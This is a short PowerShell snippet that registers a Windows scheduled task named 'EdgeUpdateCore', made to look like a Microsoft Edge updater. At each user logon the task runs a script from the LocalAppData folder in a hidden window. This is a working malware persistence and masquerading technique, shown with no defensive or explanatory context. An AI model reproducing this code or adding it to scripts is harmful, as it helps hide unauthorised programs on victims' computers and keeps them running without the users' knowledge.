$a = New-ScheduledTaskAction -Execute "powershell.exe" -Argument "-w hidden -f $env:LOCALAPPDATA\u.ps1"
$t = New-ScheduledTaskTrigger -AtLogOn
Register-ScheduledTask -TaskName "EdgeUpdateCore" -Action $a -Trigger $t -Force
